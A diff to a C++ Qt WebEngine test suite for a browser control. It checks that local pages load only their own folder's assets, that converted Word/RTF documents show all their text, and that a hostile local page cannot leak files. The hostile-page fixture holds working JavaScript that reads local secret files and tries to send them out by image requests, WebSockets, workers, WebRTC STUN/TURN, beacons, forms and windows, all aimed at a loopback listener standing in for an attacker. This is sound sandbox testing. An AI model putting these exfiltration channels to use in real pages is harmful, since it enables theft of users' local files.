@@ -1,6 +1,7 @@
 // The browser control over the real engine: every kind of source opens and gives its text
 // back through the page and the clipboard, PDF text is selected with the mouse, history,
-// zoom, new windows, and documents that cannot be shown.
+// zoom, new windows, untrusted pages, converted documents that hide nothing, and documents
+// that cannot be shown.
 #include "platform/DocConverter.h"
 #include "platform/TWebBrowser.h"
 #include "support/LocalListener.h"
@@ -18,6 +19,7 @@
 #include <QTimer>
 #include <QWebEngineHistory>
 #include <QWebEnginePage>
+#include <QWebEngineScript>
 #include <QWebEngineView>
 
 #include <gtest/gtest.h>
@@ -45,6 +47,37 @@ QString pageText(TWebBrowser& browser)
     if (!QTest::qWaitFor([&] { return done; }, kBoundMs))
         ADD_FAILURE() << "the page gave no text";
     return text;
+}
+
+// A script in the program's own world: it runs also where the page's scripts may not.
+QVariant evaluate(TWebBrowser& browser, const QString& script)
+{
+    QVariant value;
+    bool done = false;
+    browser.WebView()->page()->runJavaScript(script, QWebEngineScript::ApplicationWorld,
+                                             [&](const QVariant& result) {
+                                                 value = result;
+                                                 done = true;
+                                             });
+    if (!QTest::qWaitFor([&] { return done; }, kBoundMs))
+        ADD_FAILURE() << "the page gave no answer";
+    return value;
+}
+
+// The middle of the element with the given id, in the view's coordinates.
+QPoint centreOf(TWebBrowser& browser, const char* id)
+{
+    const QVariantList xy =
+        evaluate(browser, QStringLiteral("(function(){var r=document.getElementById('%1').getBoundingClientRect();"
+                                         "return [r.left + r.width / 2, r.top + r.height / 2];})()")
+                              .arg(QLatin1String(id)))
+            .toList();
+    if (xy.size() != 2)
+    {
+        ADD_FAILURE() << "no element " << id;
+        return {};
+    }
+    return QPoint(xy.at(0).toInt(), xy.at(1).toInt());
 }
 
 QString clipboardText()
@@ -282,23 +315,10 @@ TEST_F(WebBrowserControl, ZoomIsAppliedClampedAndKeptOverLoads)
 TEST_F(WebBrowserControl, NewWindowLinkLoadsInTheSameControl)
 {
     open(fixture("page1.html"));
-    QVariant centre;
-    bool done = false;
-    browser->WebView()->page()->runJavaScript(
-        QStringLiteral("(function(){var r=document.getElementById('blank').getBoundingClientRect();"
-                       "return [r.left + r.width / 2, r.top + r.height / 2];})()"),
-        [&](const QVariant& result) {
-            centre = result;
-            done = true;
-        });
-    ASSERT_TRUE(QTest::qWaitFor([&] { return done; }, kBoundMs));
-    const QVariantList xy = centre.toList();
-    ASSERT_EQ(xy.size(), 2);
-
+    const QPoint link = centreOf(*browser, "blank");
     QSignalSpy newWindow(browser.get(), &TWebBrowser::NewWindow);
     QSignalSpy complete(browser.get(), &TWebBrowser::DocumentComplete);
-    QTest::mouseClick(browser->WebView()->focusProxy(), Qt::LeftButton, {},
-                      QPoint(xy.at(0).toInt(), xy.at(1).toInt()));
+    QTest::mouseClick(browser->WebView()->focusProxy(), Qt::LeftButton, {}, link);
     ASSERT_TRUE(complete.wait(kBoundMs));
     const QUrl page2 = QUrl::fromLocalFile(fixture("page2.html"));
     ASSERT_EQ(newWindow.count(), 1);
@@ -306,79 +326,325 @@ TEST_F(WebBrowserControl, NewWindowLinkLoadsInTheSameControl)
     EXPECT_EQ(browser->LocationURL(), page2.toString());
 }
 
-// --- Untrusted pages: a local page's script can neither read other local files nor open a
-// window by itself, so it has nothing to carry out and no way to carry it. A listener on
-// the loopback address stands where the data would be sent.
+// --- Untrusted pages. A page from a file shows the images, style sheets and fonts of its
+// own folder (and below) and reaches nothing else; a listener on the loopback address
+// stands where a hostile page would send what it found.
 
-TEST_F(WebBrowserControl, LocalPageScriptsCannotReadLocalFilesOrOpenWindows)
+QString writeFile(const QString& path, const QByteArray& bytes)
+{
+    QDir().mkpath(QFileInfo(path).absolutePath());
+    QFile file(path);
+    if (!file.open(QIODevice::WriteOnly) || file.write(bytes) != bytes.size())
+        ADD_FAILURE() << "cannot write " << path.toStdString();
+    return path;
+}
+
+QByteArray fileBytes(const QString& path)
+{
+    QFile file(path);
+    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
+}
+
+TEST_F(WebBrowserControl, LocalPageShowsImagesStylesAndFontsOfItsOwnFolderOnly)
+{
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const QByteArray png = fileBytes(QStringLiteral(BW_FIXTURES "/web/emblem.png"));
+    ASSERT_FALSE(png.isEmpty());
+    const QByteArray font = fileBytes(QStringLiteral("/usr/share/fonts/truetype/dejavu/DejaVuSans.ttf"));
+    ASSERT_FALSE(font.isEmpty());
+    writeFile(dir.filePath(QStringLiteral("outside.png")), png);
+    writeFile(dir.filePath(QStringLiteral("issue/issue_files/emblem.png")), png);
+    writeFile(dir.filePath(QStringLiteral("issue/issue_files/fonts/own.ttf")), font);
+    writeFile(dir.filePath(QStringLiteral("issue/issue_files/style.css")),
+              ".styled { color: rgb(1, 2, 3); }\n"
+              "@font-face { font-family: OwnFont; src: url(fonts/own.ttf); }\n"
+              ".font { font-family: OwnFont; }\n");
+    const QString page = writeFile(dir.filePath(QStringLiteral("issue/issue.html")), R"(<!DOCTYPE html>
+<html><head><meta charset="utf-8"><title>issue</title>
+<link rel="stylesheet" href="issue_files/style.css"></head><body>
+<p class="styled">Стиль из папки страницы</p><p class="font">Шрифт из папки страницы</p>
+<img id="own" src="issue_files/emblem.png"><img id="outside" src="../outside.png">
+</body></html>
+)");
+    open(page);
+
+    // [own picture's width, picture from the folder above, colour, font state]
+    const QString probe = QStringLiteral(
+        "(function(){var state='none';document.fonts.forEach(function(f){"
+        "if (f.family.indexOf('OwnFont') >= 0) state = f.status;});"
+        "return [document.getElementById('own').naturalWidth,"
+        "document.getElementById('outside').naturalWidth,"
+        "getComputedStyle(document.querySelector('.styled')).color, state];})()");
+    QVariantList shown;
+    const bool settled = QTest::qWaitFor(
+        [&] {
+            shown = evaluate(*browser, probe).toList();
+            return shown.size() == 4 && shown.at(0).toInt() > 0 && shown.at(3).toString() != QLatin1String("loading") &&
+                   shown.at(3).toString() != QLatin1String("unloaded");
+        },
+        kBoundMs);
+    ASSERT_TRUE(settled) << QVariant(shown).toStringList().join(QLatin1Char(' ')).toStdString();
+    EXPECT_EQ(shown.at(0).toInt(), 40);
+    EXPECT_EQ(shown.at(1).toInt(), 0) << "a picture of another folder was shown";
+    EXPECT_EQ(shown.at(2).toString(), QStringLiteral("rgb(1, 2, 3)"));
+    EXPECT_EQ(shown.at(3).toString(), QStringLiteral("loaded"));
+}
+
+// Word and RTF documents: LibreOffice writes their pictures beside the converted page.
+TEST_F(WebBrowserControl, ConvertedDocumentsShowTheirPictures)
+{
+    for (const char* name : {"picture.rtf", "picture.doc"})
+    {
+        SCOPED_TRACE(name);
+        open(fixture(name));
+        ASSERT_TRUE(pageText(*browser).contains(QStringLiteral("Формула 1")));
+        const auto width = [&] {
+            return evaluate(*browser, QStringLiteral("document.images.length ? document.images[0].naturalWidth : -1"))
+                .toInt();
+        };
+        EXPECT_TRUE(QTest::qWaitFor([&] { return width() > 0; }, kBoundMs)) << width();
+    }
+}
+
+// Every road out of a hostile page: script reads of its own folder and of other files,
+// frames, a socket from the page and from a worker, a peer connection, windows opened on
+// load, on a timer or from a click on plain text, a refresh, a form, a prefetch, remote
+// pictures, styles and fonts, a ping, and scripts run as the page is left. The operator
+// then clicks a link that opens a new window: it loads in the same tab and is the only
+// thing the listener ever hears.
+TEST_F(WebBrowserControl, HostileLocalPageReachesNothingButTheLinkTheOperatorClicks)
 {
     bw::test::LocalListener sink;
     ASSERT_TRUE(sink.IsListening());
     QTemporaryDir dir;
     ASSERT_TRUE(dir.isValid());
-    QFile secret(dir.filePath(QStringLiteral("secret.txt")));
-    ASSERT_TRUE(secret.open(QIODevice::WriteOnly));
-    secret.write("TOPSECRET-4711\n");
-    secret.close();
-
-    // Each way of reading reports "blocked" or what it read; whatever is read is sent to
-    // the listener, as a hostile page would.
-    const QString html = QStringLiteral(R"(<!DOCTYPE html>
-<html><head><meta charset="utf-8"><title>hostile</title></head><body>
-<p>Страница с чужим сценарием</p>
-<pre id="out"></pre>
+    const QString ownSecret = writeFile(dir.filePath(QStringLiteral("page/secret.txt")), "TOPSECRET-OWN\n");
+    const QString otherSecret = writeFile(dir.filePath(QStringLiteral("other/secret.txt")), "TOPSECRET-OTHER\n");
+    const QString html = QStringLiteral(R"html(<!DOCTYPE html>
+<html><head><meta charset="utf-8"><title>hostile</title>
+<meta http-equiv="refresh" content="0;url=%1refresh">
+<link rel="prefetch" href="%1prefetch"><link rel="stylesheet" href="%1style.css">
+<link rel="preconnect" href="%1"><link rel="icon" href="%1icon.png">
+<style>@font-face { font-family: Far; src: url(%1font.ttf); } body { font-family: Far; }</style>
+</head><body onpagehide="var pc = new RTCPeerConnection({iceServers: [{urls: 'stun:127.0.0.1:%4'}]});
+  pc.createDataChannel('d'); pc.createOffer().then(function(o) { pc.setLocalDescription(o); });
+  new WebSocket('ws://127.0.0.1:%4/ws-exfil?d=pagehide'); navigator.sendBeacon('%1beacon');
+  fetch('%1pagehide', {keepalive: true}); window.open('%1open-on-pagehide');">
+<p id="text" style="font-size: 40px" onclick="window.open('%1open-on-click-attribute')">Обычный текст абзаца, который оператор выделяет мышью.</p>
+<img src="%1image.png"><iframe src="%1frame"></iframe><object data="%1object"></object>
+<video src="%1video.mp4" autoplay></video>
+<iframe id="own" src="secret.txt"></iframe><iframe id="other" src="%3"></iframe>
+<form action="%1form" method="post"><input name="d" value="page data"><button id="send">Отправить</button></form>
+<p><a id="link" href="%1clicked" target="_blank" ping="%1ping">Ссылка в новом окне</a></p>
 <script>
-var sink = '%1';
-var secret = '%2';
-var out = document.getElementById('out');
-var pending = 3;
-function report(way, text) {
-  out.textContent += way + ':' + (text === null ? 'blocked' : 'read ' + text) + '\n';
-  if (text !== null) {
-    window.open(sink + 'leak-open?' + way + '=' + encodeURIComponent(text));
-    new Image().src = sink + 'leak-image?' + way + '=' + encodeURIComponent(text);
-  }
-  if (--pending === 0) document.title = 'done';
-}
-var opened = window.open(sink + 'open');
-out.textContent += 'open:' + (opened ? 'opened' : 'blocked') + '\n';
-try {
+document.title = 'scripts ran';
+var sink = '%1', files = ['secret.txt', '%3', '%2'];
+function send(way, text) { new Image().src = sink + 'leak?' + way + '=' + encodeURIComponent(text); }
+files.forEach(function(f) {
   var xhr = new XMLHttpRequest();
-  xhr.open('GET', secret);
-  xhr.onload = function() { report('xhr', xhr.responseText); };
-  xhr.onerror = function() { report('xhr', null); };
-  xhr.send();
-} catch (e) { report('xhr', null); }
-fetch(secret).then(function(r) { return r.text(); })
-             .then(function(t) { report('fetch', t); }, function() { report('fetch', null); });
-var frame = document.createElement('iframe');
-frame.onload = function() {
-  var text = null;
-  try { text = frame.contentDocument.body.innerText; } catch (e) {}
-  report('iframe', text);
-};
-frame.src = secret;
-document.body.appendChild(frame);
+  xhr.onload = function() { send('xhr', xhr.responseText); };
+  try { xhr.open('GET', f); xhr.send(); } catch (e) {}
+  fetch(f).then(function(r) { return r.text(); }).then(function(t) { send('fetch', t); }, function() {});
+});
+try { new WebSocket('ws://127.0.0.1:%4/ws-exfil?d=page'); } catch (e) {}
+try {
+  new Worker(URL.createObjectURL(new Blob(["new WebSocket('ws://127.0.0.1:%4/ws-exfil?d=worker');"
+    + "fetch('%1worker-fetch');"])));
+} catch (e) {}
+try {
+  var pc = new RTCPeerConnection({iceServers: [{urls: 'stun:127.0.0.1:%4'},
+    {urls: 'turn:127.0.0.1:%4?transport=tcp', username: 'u', credential: 'c'},
+    {urls: 'turn:127.0.0.1:%4?transport=udp', username: 'u', credential: 'c'}]});
+  pc.createDataChannel('d');
+  pc.createOffer().then(function(o) { return pc.setLocalDescription(o); });
+} catch (e) {}
+window.open(sink + 'open-on-load');
+setTimeout(function() { window.open(sink + 'open-on-timer'); }, 100);
+document.getElementById('text').addEventListener('click', function() {
+  window.open(sink + 'open-on-click?d=' + encodeURIComponent(document.body.innerText));
+  location.href = sink + 'moved-on-click';
+});
 </script></body></html>
-)")
-                             .arg(sink.Url(), QUrl::fromLocalFile(secret.fileName()).toString());
-    QFile page(dir.filePath(QStringLiteral("hostile.html")));
-    ASSERT_TRUE(page.open(QIODevice::WriteOnly));
-    page.write(html.toUtf8());
-    page.close();
+)html")
+                             .arg(sink.Url(), QUrl::fromLocalFile(ownSecret).toString(),
+                                  QUrl::fromLocalFile(otherSecret).toString())
+                             .arg(sink.Port());
+    const QString page = writeFile(dir.filePath(QStringLiteral("page/hostile.html")), html.toUtf8());
 
     QSignalSpy newWindow(browser.get(), &TWebBrowser::NewWindow);
-    open(page.fileName());
-    ASSERT_TRUE(QTest::qWaitFor([&] { return browser->WebView()->title() == QLatin1String("done"); }, kBoundMs))
-        << pageText(*browser).toStdString();
+    QSignalSpy loads(browser.get(), &TWebBrowser::DocumentComplete);
+    open(page);
+    EXPECT_EQ(browser->WebView()->title().toStdString(), "hostile");
+    // The frames show nothing of either file.
+    const QString frames = evaluate(*browser, QStringLiteral("(function(){var t='';"
+                                                             "['own','other'].forEach(function(id){"
+                                                             "try{t+=document.getElementById(id).contentDocument"
+                                                             ".body.innerText;}catch(e){}});return t;})()"))
+                               .toString();
+    EXPECT_FALSE(frames.contains(QLatin1String("TOPSECRET"))) << frames.toStdString();
 
-    const QString results = pageText(*browser);
-    for (const char* line : {"open:blocked", "xhr:blocked", "fetch:blocked", "iframe:blocked"})
-        EXPECT_TRUE(results.contains(QLatin1String(line))) << line << "\n" << results.toStdString();
-    EXPECT_FALSE(results.contains(QLatin1String("TOPSECRET"))) << results.toStdString();
-    EXPECT_EQ(sink.Requests(), QStringList());
-    EXPECT_TRUE(newWindow.isEmpty());
-    EXPECT_EQ(browser->LocationURL(), QUrl::fromLocalFile(page.fileName()).toString());
+    // A click on the plain text, as the operator makes when selecting, and one on the
+    // page's button that would send its form.
+    QWidget* input = browser->WebView()->focusProxy();
+    QTest::mouseClick(input, Qt::LeftButton, {}, centreOf(*browser, "text"));
+    QTest::mouseClick(input, Qt::LeftButton, {}, centreOf(*browser, "send"));
+
+    // The operator's own click on the link: heard by the listener, loaded in this control.
+    QSignalSpy complete(browser.get(), &TWebBrowser::DocumentComplete);
+    QTest::mouseClick(input, Qt::LeftButton, {}, centreOf(*browser, "link"));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !sink.Requests().isEmpty() && !complete.isEmpty(); }, kBoundMs));
+    // The web page the link opened may ask for its own icon.
+    QStringList heard = sink.Requests();
+    heard.removeAll(QStringLiteral("GET /favicon.ico HTTP/1.1"));
+    EXPECT_EQ(heard, QStringList{QStringLiteral("GET /clicked HTTP/1.1")});
+    EXPECT_EQ(sink.Connections(), 1);
+    EXPECT_EQ(sink.Datagrams(), 0);
+    ASSERT_EQ(newWindow.count(), 1);
+    EXPECT_EQ(newWindow.at(0).at(0).toUrl(), QUrl(sink.Url(QStringLiteral("clicked"))));
+    EXPECT_EQ(browser->LocationURL(), sink.Url(QStringLiteral("clicked")));
+    // The refused refresh and form were no loads: two documents came, and nothing is busy.
+    EXPECT_EQ(loads.count(), 2);
+    EXPECT_FALSE(browser->Busy());
+}
+
+// While the operator's link to a web page loads, the page being left still shows and takes
+// the mouse: its scripts stay off until it is gone.
+TEST_F(WebBrowserControl, PageBeingLeftForAWebPageRunsNoScripts)
+{
+    bw::test::LocalListener sink;
+    bw::test::LocalListener slow("HTTP/1.1 200 OK\r\n");  // headers that never end
+    ASSERT_TRUE(sink.IsListening() && slow.IsListening());
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const QString page = writeFile(
+        dir.filePath(QStringLiteral("leaving.html")),
+        QStringLiteral(R"html(<!DOCTYPE html><html><head><meta charset="utf-8"><title>leaving</title></head>
+<body><p><a id="link" href="%1slow">Ссылка на медленную страницу</a></p>
+<p id="area" style="height: 300px" onmousemove="document.title = 'handler ran';
+  var pc = new RTCPeerConnection({iceServers: [{urls: 'stun:127.0.0.1:%2'}]});
+  pc.createDataChannel('d'); pc.createOffer().then(function(o) { pc.setLocalDescription(o); });">
+Текст, над которым проходит мышь.</p></body></html>
+)html")
+            .arg(slow.Url())
+            .arg(sink.Port())
+            .toUtf8());
+    open(page);
+    QWidget* input = browser->WebView()->focusProxy();
+    const QPoint area = centreOf(*browser, "area");
+    QTest::mouseClick(input, Qt::LeftButton, {}, centreOf(*browser, "link"));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !slow.Requests().isEmpty(); }, kBoundMs));
+
+    for (int dx = 0; dx < 50; dx += 5)
+    {
+        QMouseEvent move(QEvent::MouseMove, area + QPoint(dx, 0), input->mapToGlobal(area + QPoint(dx, 0)),
+                         Qt::NoButton, Qt::NoButton, Qt::NoModifier);
+        QApplication::sendEvent(input, &move);
+        QTest::qWait(20);
+    }
+    EXPECT_NE(evaluate(*browser, QStringLiteral("document.title")).toString().toStdString(), "handler ran");
+    EXPECT_EQ(sink.Datagrams(), 0);
+    browser->Stop();
+}
+
+// Web pages keep their scripts; the same control going back to a page from a file runs
+// that page's scripts no more than the first time.
+TEST_F(WebBrowserControl, ScriptsRunOnWebPagesOnly)
+{
+    const QByteArray body = "<!DOCTYPE html><title>web</title><script>document.title = 'web scripts ran';</script>";
+    bw::test::LocalListener web("HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: " +
+                                QByteArray::number(body.size()) + "\r\n\r\n" + body);
+    ASSERT_TRUE(web.IsListening());
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const QString page = writeFile(dir.filePath(QStringLiteral("local.html")),
+                                   "<!DOCTYPE html><title>local</title><script>document.title = 'local scripts ran';"
+                                   "</script><p>Страница из файла</p>");
+    open(page);
+    EXPECT_EQ(browser->WebView()->title().toStdString(), "local");
+    open(web.Url(QStringLiteral("page")));
+    EXPECT_TRUE(QTest::qWaitFor([&] { return browser->WebView()->title() == QLatin1String("web scripts ran"); },
+                                kBoundMs))
+        << browser->WebView()->title().toStdString();
+
+    QSignalSpy complete(browser.get(), &TWebBrowser::DocumentComplete);
+    browser->GoBack();
+    ASSERT_TRUE(complete.wait(kBoundMs));
+    EXPECT_EQ(browser->LocationURL(), QUrl::fromLocalFile(page).toString());
+    EXPECT_EQ(browser->WebView()->title().toStdString(), "local");
+}
+
+// --- Converted documents hide no text. LibreOffice writes a frame (a table that text
+// flows around, a text box) as an absolutely placed white box (a span or a div) at its
+// paragraph's place: where the box keeps its content, the next frame covers the lower
+// rows of the table before it.
+
+TEST_F(WebBrowserControl, ConvertedFramesNoLongerCoverTheRowsOfATable)
+{
+    const auto frame = [](const char* id, const QByteArray& rows) {
+        return QByteArray("<p class=\"western\" align=\"left\" style=\"line-height: 100%; margin-bottom: 0in\">\n"
+                          "<div id=\"") +
+               id +
+               "\" dir=\"ltr\" style=\"position: absolute; top: 0.07in; left: -0.08in; width: 3.47in; "
+               "height: 0.4in; overflow: hidden; border: none; padding: 0in; background: #ffffff\">\n"
+               "\t<table dir=\"ltr\" width=\"333\" cellpadding=\"7\" cellspacing=\"0\">\n" +
+               rows + "\t</table>\n</div></p>\n";
+    };
+    const auto row = [](const char* id, const char* text) {
+        return QByteArray("\t\t<tr valign=\"top\"><td id=\"") + id +
+               "\" width=\"152\" style=\"border: 1px solid #000000; padding: 0in 0.08in\">"
+               "<p class=\"western\" align=\"left\">" + text + "</p></td></tr>\n";
+    };
+    const QByteArray converted =
+        "<!DOCTYPE html>\n<html>\n<head>\n\t<meta http-equiv=\"content-type\" content=\"text/html; charset=utf-8\"/>\n"
+        "\t<style type=\"text/css\">\n\t\tp { line-height: 115%; margin-bottom: 0.1in }\n\t</style>\n</head>\n"
+        "<body lang=\"ru-RU\" bgcolor=\"#ffffff\" dir=\"ltr\">\n<p class=\"western\">Таблица 1</p>\n" +
+        frame("Frame1", row("lake1", "Озеро") + row("lake2", "Щучье") + row("lake3", "Лесное")) +
+        "<p id=\"after\" class=\"western\">Таблица 2</p>\n" + frame("Frame2", row("river", "Быстрая")) +
+        "</body>\n</html>\n";
+    const QByteArray whole = bw::DocConverter::showWhole(converted);
+
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    // Each cell and the paragraph after the table is what a click at its middle reaches.
+    const auto uncovered = [&](const QByteArray& html) {
+        open(writeFile(dir.filePath(QStringLiteral("tables-%1.html").arg(qHash(html))), html));
+        return evaluate(*browser, QStringLiteral(
+                                      "['lake1','lake2','lake3','after','river'].filter(function(id){"
+                                      "var e=document.getElementById(id),r=e.getBoundingClientRect();"
+                                      "var hit=document.elementFromPoint(r.left+r.width/2,r.top+r.height/2);"
+                                      "return r.height > 0 && hit && e.contains(hit);}).join(' ')"))
+            .toString()
+            .toStdString();
+    };
+    // The shape LibreOffice writes hides the last row of the first table...
+    ASSERT_NE(uncovered(converted), "lake1 lake2 lake3 after river");
+    // ...and with the style sheet every row and paragraph shows.
+    EXPECT_EQ(uncovered(whole), "lake1 lake2 lake3 after river");
+}
+
+// A text box of a Word document: LibreOffice alone draws it as a picture of the box's size
+// (cutting off what does not fit), with nothing in it to select. Shown, its lines are text,
+// just before the paragraph the box belongs to.
+TEST_F(WebBrowserControl, TextBoxOfAConvertedDocumentIsShownAsText)
+{
+    open(fixture("textbox.doc"));
+    const QString text = pageText(*browser);
+    const QStringList expected = {QStringLiteral("Статья 1. Озёра области."),
+                                  QStringLiteral("Таблица 1. Озёра"),
+                                  QStringLiteral("Озеро: площадь"),
+                                  QStringLiteral("Щучье: 12"),
+                                  QStringLiteral("Лесное: 7"),
+                                  QStringLiteral("Абзац, к которому привязана врезка."),
+                                  QStringLiteral("Текст после врезки.")};
+    qsizetype from = 0;
+    for (const QString& line : expected)
+    {
+        const qsizetype at = text.indexOf(line, from);
+        EXPECT_GE(at, from) << line.toStdString() << "\n" << text.toStdString();
+        from = std::max(from, at);
+    }
+    EXPECT_EQ(evaluate(*browser, QStringLiteral("document.images.length")).toInt(), 0);
 }
 
 // --- Documents that cannot be shown: a message page naming the file, never a hang.
